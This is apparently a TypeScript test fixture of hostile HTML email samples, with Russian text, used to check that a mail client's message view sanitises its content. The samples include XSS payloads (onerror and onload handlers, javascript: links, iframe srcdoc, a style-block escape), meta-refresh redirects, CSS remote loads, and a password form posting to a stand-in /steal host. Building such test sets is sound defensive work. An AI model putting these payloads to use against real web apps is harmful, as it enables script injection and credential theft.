// Hostile letters for the message view's safety checks: each tries to run a script, load from
// another site, leave the page or restyle the app. Every one that ran sets window.__pwned.
export interface HostileLetter {
  name: string;
  html: string;
}

const OUTSIDE = 'https://tracker.hostile.example';

/** Markup hidden in a CSS string of the letter's own sheet, every "<", ">", '"' as an escape. */
const inSheetString = (markup: string): string => {
  const escaped = `</style>${markup}`.replace(
    /[<>"{}]/g,
    (c) => `\\${c.charCodeAt(0).toString(16)} `,
  );
  return `<style>.sheet-escape::after { content: "${escaped}" }</style><p class="sheet-escape">Лист</p>`;
};

export const HOSTILE_LETTERS: readonly HostileLetter[] = [
  { name: 'img onerror', html: '<img src=x onerror="window.__pwned=\'img\'">' },
  { name: 'svg onload', html: '<svg onload="window.__pwned=\'svg\'"><circle r="5"/></svg>' },
  {
    name: 'javascript link',
    html: '<a id="js-link" href="javascript:window.__pwned=\'js\'">Нажми меня</a>',
  },
  {
    name: 'data link',
    html: '<a id="data-link" href="data:text/html,<script>opener.__pwned=1</script>">Открыть</a>',
  },
  {
    name: 'iframe srcdoc',
    html: '<iframe srcdoc="<script>parent.__pwned=\'iframe\'</script>"></iframe>',
  },
  {
    name: 'form action',
    html: `<form action="${OUTSIDE}/steal" method="post"><input name="password"><button>Войти</button></form>`,
  },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh">` },
  { name: 'base href', html: `<base href="${OUTSIDE}/">` },
  {
    name: 'css url and import',
    html: `<style>@import url("${OUTSIDE}/import.css"); .promo { background: url("${OUTSIDE}/bg.png") }</style><div class="promo" style="background-image:url('${OUTSIDE}/inline.png')">Акция</div><img src="${OUTSIDE}/pixel.gif" alt="">`,
  },
  {
    name: 'style hides the page',
    html: '<style>html, body, #app, [class*="navbar"], [class*="footer"], [data-message-view] { display: none !important; } :root { filter: invert(1) }</style><p>Текст письма</p>',
  },
  {
    name: 'own style',
    html: '<style>p.tint { color: rgb(1, 2, 3) } h1 { color: rgb(1, 2, 3) !important }</style><p class="tint">Окрашено</p>',
  },
  {
    name: 'fixed overlay',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:#d22">Перекрытие</div>',
  },
  { name: 'script', html: '<script>window.__pwned="script"</script>' },
  {
    name: 'sheet escape handler',
    html: inSheetString('<img src="x" onerror="window.__pwned=\'sheet\'">'),
  },
  {
    name: 'sheet escape refresh',
    html: inSheetString(`<meta http-equiv="refresh" content="2;url=${OUTSIDE}/sheet-refresh">`),
  },
  {
    name: 'sheet escape page-wide sheet',
    html: inSheetString('<style>[data-message-view] h1 { color: rgb(9, 9, 9) !important }</style>'),
  },
  { name: 'page ids', html: '<div id="app">Не приложение</div><div id="androidBridge">Мост</div>' },
  {
    name: 'own anchor and svg link',
    html: `<a id="to-end" href="#letter-end">В конец письма</a><svg width="120" height="20"><a id="svg-out" href="${OUTSIDE}/svg"><text x="0" y="15">SVG-ссылка</text></a></svg>`,
  },
  {
    name: 'quoted remote content',
    html: `<p>Ответ</p><blockquote><p>Цитата</p><img src="${OUTSIDE}/quote.gif" onerror="window.__pwned='quote'"><a href="${OUTSIDE}/quote">ссылка</a></blockquote>`,
  },
  {
    name: 'compose link',
    html: '<a id="compose-link" href="/#compose/to=friend@safe.example">Написать другу</a>',
  },
];

/** One letter holding every hostile case, with a line naming each. */
export function hostileLetterHtml(): string {
  return (
    HOSTILE_LETTERS.map((c) => `<h3>${c.name}</h3>${c.html}`).join('\n') +
    '\n<p id="letter-end">Конец письма</p>'
  );
}
